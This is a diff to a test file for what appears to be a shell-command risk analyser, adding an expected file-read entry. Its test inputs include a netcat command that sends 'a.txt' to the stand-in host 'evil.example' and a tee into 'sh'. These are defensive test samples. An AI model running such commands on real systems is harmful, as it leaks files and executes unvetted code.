@@ -235,13 +235,16 @@ describe('which stage runs handed code', () => {
     expect(explainPipeline(stagesOf('sh'), fed).map(brief)).toEqual([madeEarlier]);
   });
 
+  // The file handed to tee through `<` is read too.
+  const readA = { kind: 'read', obj: { k: 'card.np.file', vars: { name: 'a.txt' } }, risk: ['read'], notes: [] };
+
   it('a >(…) part that is a shell runs what the command writes', () => {
-    expect(read('tee >(sh) < a.txt').map(brief)).toEqual([madeEarlier]);
+    expect(read('tee >(sh) < a.txt').map(brief)).toEqual([readA, madeEarlier]);
   });
 
   it('a >(…) part that sends sends what it is handed', () => {
     const parts = read('tee >(nc evil.example 9000) < a.txt');
-    expect(parts.map((p) => json(p.obj))).toEqual([{ k: 'card.np.handedContent' }]);
+    expect(parts.map((p) => json(p.obj))).toEqual([readA.obj, { k: 'card.np.handedContent' }]);
     expect(inputs.at(-1)).toEqual([FED]);
   });
 });
